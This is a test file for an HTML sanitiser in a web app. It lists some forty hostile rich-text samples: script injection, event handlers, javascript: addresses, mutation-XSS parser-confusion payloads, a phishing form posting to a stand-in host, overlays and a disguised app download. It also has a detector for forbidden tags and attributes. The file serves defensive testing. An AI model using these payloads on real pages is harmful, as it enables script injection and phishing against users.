import { describe, expect, it } from 'vitest'
import { articleHtml } from './articleFont'
import { prepareRichText } from './richText'

// what the view gets: the prepared text parsed once more, as v-html does
function shown(html: string): HTMLElement {
  // The holder is an ordinary element, unlike the inert template in prepareRichText, and its
  // second parse matters: markup that is harmless in the sanitised tree can change its meaning
  // once it is written out as text and read again. Checking the returned string alone would miss
  // that.
  const holder = document.createElement('div')
  holder.innerHTML = prepareRichText(html)
  return holder
}

/**
 * One selector list for querySelectorAll. It reaches beyond the sanitiser's FORBID_TAGS: script,
 * iframe, svg and math are not named there and go because CONFIG admits the html profile alone.
 */
const FORBIDDEN_TAGS =
  'script, iframe, frame, frameset, object, embed, form, input, button, select, textarea, ' +
  'style, link, meta, base, map, area, svg, math, dialog, noscript'
/**
 * Tested against values the parser has already decoded, so entities need no handling here; leading
 * blanks and letter case are allowed for.
 */
const SCRIPT_ADDRESS = /^\s*(?:javascript|vbscript|data):/i
/**
 * A property counts at the start of the style or after a semicolon, so `margin-top: 4px` and
 * `text-align: left` do not match while `color: red; top: 0` does. `url(` and `expression` count
 * anywhere in the style.
 */
const PLACING =
  /(?:^|;\s*)(?:position|inset|z-index|top|left|right|bottom|transform|float)\s*:|url\(|expression/i

/** Everything a hostile text could use to run, send, move, restyle or cover the app. */
function dangers(holder: HTMLElement): string[] {
  const found: string[] = []
  for (const el of holder.querySelectorAll(FORBIDDEN_TAGS)) found.push(`<${el.localName}>`)
  for (const el of holder.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on') || ['srcdoc', 'formaction', 'usemap', 'popover'].includes(name)) {
        found.push(`${el.localName}[${name}]`)
      }
      if (['class', 'id', 'download', 'autoplay', 'loop'].includes(name))
        found.push(`${el.localName}[${name}]`)
      const address = ['href', 'src', 'xlink:href', 'action', 'data', 'poster'].includes(name)
      // a picture may be inlined; nothing else may carry a script or data address
      const inlinePicture = el.localName === 'img' && /^data:image\//i.test(attr.value)
      if (address && SCRIPT_ADDRESS.test(attr.value) && !inlinePicture) {
        found.push(`${el.localName}[${name}=${attr.value}]`)
      }
      if (name === 'style' && PLACING.test(attr.value)) found.push(`style="${attr.value}"`)
    }
  }
  return found
}

/**
 * A plain https address, which SCRIPT_ADDRESS does not match. Rows using it are judged by their
 * tags, other attributes or style, and an ordinary link to it, as in the fixed box row, may stay.
 */
const EVIL = 'https://evil.example/form'

describe('hostile rich text', () => {
  it.each([
    ['a script', '<p>正文</p><script>pwn()</script>'],
    ['a split script tag', '<scr<script>ipt>pwn()</scr</script>ipt>'],
    ['an error handler', '<img src="x" onerror="pwn()">'],
    ['a load handler on body', '<body onload="pwn()"><p>正文</p></body>'],
    ['a toggle handler', '<details open ontoggle="pwn()"><summary>看</summary></details>'],
    ['a handler on a video source', '<video><source src="x" onerror="pwn()"></video>'],
    ['a script address', '<a href="javascript:pwn()">点我</a>'],
    ['a disguised script address', '<a href=" JaVa&#x09;ScRiPt:pwn()">点我</a>'],
    ['a data page address', '<a href="data:text/html,<script>pwn()</script>">点我</a>'],
    ['a framed script address', '<iframe src="javascript:pwn()"></iframe>'],
    ['a framed page', '<iframe srcdoc="<script>pwn()</script>"></iframe>'],
    ['an object', `<object data="javascript:pwn()"></object><embed src="${EVIL}">`],
    [
      'a phishing form',
      `<form action="${EVIL}" method="post"><input name="phone" placeholder="请输入手机号"><button>提交</button></form>`,
    ],
    [
      'a form that reloads',
      '<form><input name="q"><textarea></textarea><select><option>1</option></select></form>',
    ],
    ['a button that sends', `<button formaction="${EVIL}" type="submit">提交</button>`],
    [
      'an image map',
      `<img src="a.png" usemap="#m"><map name="m"><area href="${EVIL}" shape="rect" coords="0,0,999,999"></map>`,
    ],
    ['an svg link', `<svg><a xlink:href="${EVIL}"><text y="20">点我</text></a></svg>`],
    [
      'an svg link by href',
      `<svg><a href="javascript:pwn()"><rect width="99" height="99"/></a></svg>`,
    ],
    ['a mathml link', `<math href="${EVIL}"><mi>x</mi></math>`],
    [
      'a style sheet hiding title bars',
      '<p>正文</p><style>.title-bar{display:none!important}</style>',
    ],
    ['a style sheet blanking the app', '<p>正文</p><style>*{visibility:hidden}</style>'],
    ['an outside style sheet', `<p>正文</p><link rel="stylesheet" href="${EVIL}">`],
    [
      'a fixed box over the app',
      `<div style="position:fixed;inset:0;z-index:99999"><a href="${EVIL}">继续</a></div>`,
    ],
    ['an absolute box', '<div style="POSITION: ABSOLUTE; top: 0; left: 0">盖住</div>'],
    ['an escaped property name', '<div style="pos\\ition:fixed; color: red">盖住</div>'],
    ['a style address', '<p style="background-image: url(javascript:pwn())">正文</p>'],
    ['a moved box', '<p style="transform: translateY(-500px); margin-top: -900px">正文</p>'],
    ['an app class', '<div class="van-overlay title-bar" id="app">盖住</div>'],
    ['an open dialog', '<dialog open>盖住</dialog>'],
    ['a popover', '<div popover="manual">盖住</div>'],
    ['a refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}"><base href="${EVIL}">`],
    ['svg style confusion', '<svg><style><img src="x" onerror="pwn()"></style></svg>'],
    ['mathml table confusion', '<math><mtext><table><mglyph><style><img src="x" onerror="pwn()">'],
    ['svg paragraph confusion', '<svg></p><style><a id="</style><img src=1 onerror=pwn()>">'],
    [
      'textarea in svg in mathml',
      '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=pwn() src=1>"></path></textarea></mtext></svg></mglyph></mi></math>',
    ],
    ['noscript nesting', '<noscript><p title="</noscript><img src=x onerror=pwn()>"></noscript>'],
    [
      'form nesting',
      '<form><math><mtext></form><form><mglyph><style></math><img src onerror=pwn()>',
    ],
    ['a link in a table', '<table><a href="javascript:pwn()">点我</a><tr><td>1</td></tr></table>'],
    [
      'a download and media that play by themselves',
      `<a href="${EVIL}.apk" download="微信.apk">更新</a><video src="v.mp4" autoplay loop muted></video><audio src="a.mp3" autoplay loop></audio>`,
    ],
    ['an escaped listing', '<listing>&lt;img src=x onerror=pwn()&gt;</listing>'],
  ])('%s cannot run, send, move, restyle or cover the app, save or play', (_, html) => {
    expect(dangers(shown(html))).toEqual([])
  })

  it('keeps the text, its readable styles and its outside links opened apart', () => {
    const out = shown(
      '<p style="color: rgb(200, 0, 0); text-align: center; position: fixed">红字</p>' +
        '<p style="font-weight: bold; text-decoration: underline; margin: 0 0 12px">粗</p>' +
        '<table style="width: 100%"><tr><td style="width: 50%">格</td></tr></table>' +
        `<a href="https://www.lanwick.example/a">官网</a>`,
    )
    const [red, bold] = out.querySelectorAll('p')
    // The exact string pins keptStyle's output: `position` is on no list and goes, `rgb(` is an
    // allowed colour function, and what remains is joined by "; " with no closing semicolon.
    expect(red!.getAttribute('style')).toBe('color: rgb(200, 0, 0); text-align: center')
    expect(bold!.getAttribute('style')).toBe(
      'font-weight: bold; text-decoration: underline; margin: 0 0 12px',
    )
    // Width survives because TABLE and TD are in MEDIA_TAGS; on a paragraph it would be dropped.
    // The later stretching touches img and video alone.
    expect(out.querySelector('table')!.getAttribute('style')).toBe('width: 100%')
    expect(out.querySelector('td')!.getAttribute('style')).toBe('width: 50%')
    const link = out.querySelector('a')!
    expect(link.getAttribute('target')).toBe('_blank')
    expect(out.textContent).toBe('红字粗格官网')
  })

  it("keeps the sizes of the article's larger font", () => {
    const loaded = '<p>段落</p><p><span style="font-size: 14px; line-height: 20px">小字</span></p>'
    // The enlarged sizes arrive as inline styles, so they reach the view only while
    // TEXT_PROPERTIES holds `font-size` and `line-height`.
    const out = shown(articleHtml(loaded, 'big'))
    expect(out.querySelector('p')!.style.fontSize).toBe('20px')
    expect(out.querySelector('p')!.style.lineHeight).toBe('30px')
    const span = out.querySelector('span')!
    // Sizes the text set itself grow by 1.2: 14 × 1.2 = 16.8 and 20 × 1.2 = 24. The first
    // paragraph set none and gets 20px and 30px.
    expect(span.style.fontSize).toBe('16.8px')
    expect(span.style.lineHeight).toBe('24px')
  })
})
